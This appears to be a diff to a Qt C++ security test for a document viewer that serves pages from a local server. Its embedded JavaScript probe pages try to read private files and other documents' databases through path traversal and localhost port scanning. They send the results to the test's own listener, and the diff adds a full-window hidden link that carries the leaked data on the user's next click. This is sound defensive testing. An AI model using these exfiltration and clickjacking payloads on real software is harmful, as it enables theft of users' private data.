@@ -5,7 +5,9 @@
 // a script item) try to read the other document's database, their own
 // database, the private text and the secret, as files and through the local
 // server (whose port a page would find by trying ports: here the test hands
-// it over), and try to send what they read to a listener of the test. Each
+// it over, with the identity the document's served pages carry), and try to
+// send what they read to a listener of the test, the window's page also
+// through a link its script points there for the user's next click. Each
 // page says what it got by its colour or its title: its own media file, also
 // through the server, and nothing else; nothing arrives at the listener.
 
@@ -87,10 +89,11 @@ QByteArray pagereadsprogramProbe(const QString &folderName, const QString &outsi
            "function read(p) { try { var r = new XMLHttpRequest(); r.open('GET', p, false); r.send(null);"
            " return r.responseText || ''; } catch (e) { return ''; } }\n"
            "function probe() {\n"
-           "  var port = parseInt(read('../../../images/port.txt'), 10);\n"
+           "  var handed = read('../../../images/port.txt').split(' ');\n"
+           "  var port = parseInt(handed[0], 10), id = handed[1];\n"
            "  if (!port) { setTimeout(probe, 200); return; }\n"
            "  var own = read('../../../images/vlastni.txt');\n"
-           "  var served = read('http://127.0.0.1:' + port + '/0/" + folder + "/images/vlastni.txt');\n"
+           "  var served = read('http://127.0.0.1:' + port + '/' + id + '/0/" + folder + "/images/vlastni.txt');\n"
            "  var names = ['soukrome.txt', 'soused.zt', 'lekce.zt', 'images/%2e%2e/soukrome.txt',"
            " 'images/odkaz.txt', 'bak/20240105/lekce.zt'];\n"
            "  var got = [read('" + QUrl::fromLocalFile(outside).toEncoded() + "')];\n"
@@ -98,7 +101,8 @@ QByteArray pagereadsprogramProbe(const QString &folderName, const QString &outsi
            "    got.push(read('../../../' + names[i]));\n"
            "    for (var p = port - 2; p <= port + 2; ++p)\n"
            "      for (var m = 0; m < 3; ++m)\n"
-           "        got.push(read('http://127.0.0.1:' + p + '/' + m + '/" + folder + "/' + names[i]));\n"
+           "        got.push(read('http://127.0.0.1:' + p + '/' + id + '/' + m + '/" + folder + "/' + names[i]),"
+           " read('http://127.0.0.1:' + p + '/' + m + '/" + folder + "/' + names[i]));\n"
            "  }\n"
            "  var leaked = got.join('');\n"
            "  var out = 'http://127.0.0.1:" + QByteArray::number(listenerPort) + "/';\n"
@@ -140,10 +144,20 @@ private slots:
                               pagereadsprogramProbe(folderName, outside, listener.serverPort(), colour));
         pagereadsprogramWrite(folder + QStringLiteral("/swf/user_swf/sonda/okno.html"),
                               pagereadsprogramProbe(folderName, outside, listener.serverPort(),
-                                                    "document.title = 'OKNO ' + word;"));
+                                                    "document.title = 'OKNO ' + word;"
+                                                    // Then a link over the whole window that the
+                                                    // script points at the listener, for the
+                                                    // user's next click anywhere.
+                                                    "var c = document.createElement('a');"
+                                                    "c.href = out + 'klik?d=' + encodeURIComponent(own + leaked);"
+                                                    "c.setAttribute('style', 'position:fixed;left:0;top:0;"
+                                                    "width:100%;height:100%;display:block;z-index:99');"
+                                                    "c.onclick = function () { document.title = 'OKNO KLIK'; };"
+                                                    "document.body.appendChild(c);"));
         // The exercise's page, served by the local server, names its port.
         pagereadsprogramWrite(folder + QStringLiteral("/swf/exc1/tmpl16.html"),
-                              "<html><head><script>document.title = 'PORT ' + location.port;</script></head>"
+                              "<html><head><script>document.title = 'PORT ' + location.port + ' '"
+                              " + location.pathname.split('/')[1];</script></head>"
                               "<body>cviceni</body></html>");
         pagereadsprogramIcon(folder + QStringLiteral("/images/cvic.png"), pagereadsprogramLinkIcon);
         pagereadsprogramIcon(folder + QStringLiteral("/images/okno.png"), pagereadsprogramScriptIcon);
@@ -189,8 +203,9 @@ private slots:
         QVERIFY(pagereadsprogramClick(x, linkIcon.center()));
         const unsigned long exercise = x.waitForWindow(QStringLiteral("PORT "), 30000);
         QVERIFY2(exercise, "the exercise did not open from the local server");
+        // The port and the document's identity, which the document's pages carry.
         const QString port = x.windowTitle(exercise).mid(5);
-        QVERIFY2(port.toInt() > 0, qPrintable(port));
+        QVERIFY2(port.section(QLatin1Char(' '), 0, 0).toInt() > 0, qPrintable(port));
         QVERIFY(x.requestClose(exercise));
         QVERIFY(zt::xtest::waitUntilGone(x, QStringLiteral("PORT ")));
         pagereadsprogramWrite(folder + QStringLiteral("/images/port.txt"), port.toLatin1());
@@ -225,6 +240,12 @@ private slots:
         }
         QVERIFY2(browser, "the page of q.openWebFile did not finish");
         QCOMPARE(x.windowTitle(browser), QStringLiteral("OKNO CISTO"));
+        // The second press, in the window: it reaches the page, and its link,
+        // which the script wrote, takes nothing anywhere.
+        const QPoint middle = x.windowPosition(browser) + QPoint(x.windowSize(browser).width() / 2,
+                                                                 x.windowSize(browser).height() / 2);
+        QVERIFY(pagereadsprogramClick(x, middle));
+        QVERIFY2(x.waitForWindow(QStringLiteral("OKNO KLIK"), 20000), "the click did not reach the page");
         QVERIFY(x.requestClose(browser));
         QVERIFY(zt::xtest::waitUntilGone(x, QStringLiteral("OKNO")));
 
